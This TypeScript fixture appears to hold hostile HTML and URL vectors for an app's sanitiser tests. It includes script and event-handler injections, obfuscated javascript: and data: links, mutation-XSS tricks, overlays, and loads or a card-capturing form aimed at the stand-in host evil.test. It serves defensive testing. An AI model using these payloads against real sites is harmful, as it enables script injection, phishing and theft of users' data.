/**
 * Hostile outside content for the security table: each path that shows outside HTML or
 * hands outside addresses to the host gets all of them. `evil.test` stands for any outside
 * address: no request may reach it (pictures come from `img.test` only).
 */
export const HTML_VECTORS: [string, string][] = [
  ["script element", "<p>hi</p><script>window.__pwned='script'</script>"],
  ["script, odd case", "<ScRiPt>window.__pwned='case'</ScRiPt>"],
  ["picture onerror", `<img src="x" onerror="window.__pwned='onerror'">`],
  ["text onclick", `<b onclick="window.__pwned='onclick'">tap</b>`],
  ["body onload", `<body onload="window.__pwned='onload'">x</body>`],
  ["details ontoggle", `<details open ontoggle="window.__pwned='toggle'">x</details>`],
  ["javascript: link", `<a href="javascript:window.__pwned='js'">tap</a>`],
  ["JAVASCRIPT: link", `<a href="JAVASCRIPT:window.__pwned='JS'">tap</a>`],
  ["javascript: with a tab", `<a href="java\tscript:window.__pwned='tab'">tap</a>`],
  ["javascript: as entities", `<a href="&#106;&#97;vascript:window.__pwned='ent'">tap</a>`],
  ["javascript: as hex entities", `<a href="&#x6A;avascript:window.__pwned='hex'">tap</a>`],
  ["javascript: after spaces", `<a href="  \n javascript:window.__pwned='ws'">tap</a>`],
  ["vbscript: link", `<a href="vbscript:msgbox(1)">tap</a>`],
  ["data: link", `<a href="data:text/html,<script>window.__pwned='data'</script>">tap</a>`],
  ["DaTa: link", `<a href="DaTa:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>`],
  ["intent: link", `<a href="intent://scan/#Intent;scheme=zxing;end">tap</a>`],
  ["file: link", `<a href="file:///data/data/com.velto/shared_prefs/x.xml">tap</a>`],
  ["iframe", `<iframe src="https://evil.test/frame"></iframe>`],
  ["iframe srcdoc", `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`],
  ["nested frames", `<frameset><frame src="https://evil.test/f"></frameset>`],
  ["object and embed", `<object data="https://evil.test/o"></object><embed src="https://evil.test/e">`],
  ["form", `<form action="https://evil.test/pay"><input name="card"><button>Pay</button></form>`],
  ["svg script", `<svg><script>window.__pwned='svg'</script></svg>`],
  ["svg onload", `<svg onload="window.__pwned='svgload'"></svg>`],
  [
    "svg animate href",
    `<svg><a><animate attributeName="href" values="javascript:window.__pwned='anim'"/><text y="20">tap</text></a></svg>`,
  ],
  ["mathml confusion", `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='math'">`],
  [
    "noscript mutation",
    `<noscript><p title="</noscript><img src=x onerror=window.__pwned='mxss'>"></noscript>`,
  ],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=https://evil.test/meta">`],
  ["base", `<base href="https://evil.test/">`],
  ["style element", `<style>@import url(https://evil.test/i.css); body{display:none}</style>`],
  ["link stylesheet", `<link rel="stylesheet" href="https://evil.test/l.css">`],
  ["fixed overlay", `<div style="position:fixed;inset:0;z-index:99999;background:red">covered</div>`],
  ["absolute overlay", `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">covered</div>`],
  ["sticky", `<div style="position:sticky;top:0">stuck</div>`],
  ["background url()", `<p style="background-image:url(https://evil.test/bg.png)">bg</p>`],
  ["escaped url()", `<p style="background:u\\72l(https://evil.test/esc.png)">bg</p>`],
  ["image-set()", `<p style="background-image:image-set('https://evil.test/set.png' 1x)">bg</p>`],
  [
    "image map",
    `<img src="https://img.test/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.test/area"></map>`,
  ],
  ["oversized text", `<p>${"A".repeat(200_000)}</p>`],
  ["deep nesting", `${"<div>".repeat(2_000)}deep${"</div>".repeat(2_000)}`],
];

/** Addresses handed to the host's route: only http(s), mailto: and velto:// may reach it. */
export const ADDRESS_VECTORS: string[] = [
  "javascript:window.__pwned='addr'",
  "JaVaScRiPt:alert(1)",
  " javascript:alert(1)",
  "java\nscript:alert(1)",
  "\u0000javascript:alert(1)",
  "javascript&colon;alert(1)",
  "%6Aavascript:alert(1)",
  "data:text/html,<script>alert(1)</script>",
  "DATA:text/html;base64,PHNjcmlwdD4=",
  "vbscript:msgbox(1)",
  "VBScript:msgbox(1)",
  "intent://scan/#Intent;scheme=zxing;end",
  "INTENT:#Intent;end",
  "file:///etc/hosts",
  "FILE://sdcard/x",
  "content://com.android.contacts/contacts",
  "about:blank",
  "blob:https://evil.test/1",
  "chrome://settings",
  "ftp://evil.test/x",
];

/** What may reach the host's route. */
export const ALLOWED_ROUTE = /^(?:https?:\/\/|mailto:|velto:\/\/)/i;
